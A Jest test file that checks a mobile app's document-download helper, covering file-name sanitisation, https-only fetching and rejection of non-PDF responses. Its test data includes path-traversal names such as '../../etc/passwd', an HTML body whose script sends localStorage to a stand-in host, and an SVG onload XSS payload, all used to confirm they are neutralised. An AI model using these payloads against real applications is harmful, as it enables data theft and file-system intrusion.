import { files } from '@korvo/components-mobile';
import { cachedFiles, resetFakeDownloads, setFakeDownload } from '../../../../../jest/mocks/react-native-blob-util';
import { downloadDocument } from '..';

const URL = 'https://files.example.com/files/exports/1.pdf';

beforeEach(() => resetFakeDownloads());

describe('downloadDocument', () => {
  it.each([
    ['a name with dots, cut at the first', 'statement.2024.pdf', 'pdf', '/documents/statement.pdf'],
    ['a name without a dot', 'statement', 'pdf', '/documents/statement.pdf'],
    ['a long German date', 'Montag, 1. Januar 2024 um 10:30', 'pdf', '/documents/Montag, 1.pdf'],
    ['a climb out of the folder', 'reports/../../secrets', 'pdf', '/documents/reports.pdf'],
    ['a name that is only a climb', '../../etc/passwd', 'pdf', '/documents/download.pdf'],
    ['separators', '2024/march/statement', 'pdf', '/documents/2024_march_statement.pdf'],
    ['a NUL character', 'inv\u0000oice', 'pdf', '/documents/inv_oice.pdf'],
    ['colons', 'Export - 10:30:00', 'pdf', '/documents/Export - 10_30_00.pdf'],
    ['300 characters', 'x'.repeat(300), 'pdf', `/documents/${'x'.repeat(120)}.pdf`],
    ['a hostile extension', 'statement', '../pdf', '/documents/statement.pdf'],
  ])('keeps %s under a safe name', async (_case, name, ext, path) => {
    setFakeDownload(URL, { headers: { 'content-type': 'application/pdf' } });
    await expect(downloadDocument({ name, url: URL, ext })).resolves.toEqual({ path, error: null });
  });

  it.each([
    ['an unreachable address', URL, 'The download failed'],
    ['a plain http address', 'http://files.example.com/a.pdf', 'Only https addresses are downloaded'],
  ])('answers the failure as JSON text for %s', async (_case, url, message) => {
    const result = await downloadDocument({ name: 'statement', url, ext: 'pdf' });
    expect(result.path).toBeNull();
    expect(JSON.parse(result.error ?? '')).toEqual({ name: 'DownloadError', message });
  });

  it.each([
    ['a page', 'text/html', '<html><script>fetch("https://x.example/?" + localStorage)</script></html>'],
    ['a drawing', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>'],
    ['plain text', 'text/plain', 'Invoice 42'],
  ])('keeps nothing when the service answers %s for the PDF', async (_case, type, body) => {
    setFakeDownload(URL, { headers: { 'content-type': type }, body });
    const result = await downloadDocument({ name: 'Export - 1 June', url: URL, ext: 'pdf' });
    expect(result.path).toBeNull();
    expect(JSON.parse(result.error ?? '')).toEqual({
      name: 'DownloadError',
      message: 'The file is not a PDF document',
    });
    expect(cachedFiles()).toEqual([]);
  });

  it('never rejects, whatever the failure', async () => {
    jest.spyOn(files, 'saveDownload').mockRejectedValueOnce('no space left');
    await expect(downloadDocument({ name: 'statement', url: URL, ext: 'pdf' })).resolves.toEqual({
      path: null,
      error: '"no space left"',
    });
  });
});
